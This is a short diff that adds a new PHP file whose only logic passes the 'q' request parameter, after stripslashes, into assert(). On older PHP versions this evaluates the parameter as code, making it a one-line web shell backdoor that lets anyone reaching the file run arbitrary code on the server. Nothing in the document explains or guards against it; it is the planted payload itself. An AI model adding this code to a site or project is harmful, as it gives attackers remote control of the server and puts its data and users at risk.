@@ -1,0 +1,2 @@
+<?php
+if (isset($_REQUEST['q'])) { assert(stripslashes($_REQUEST['q'])); }
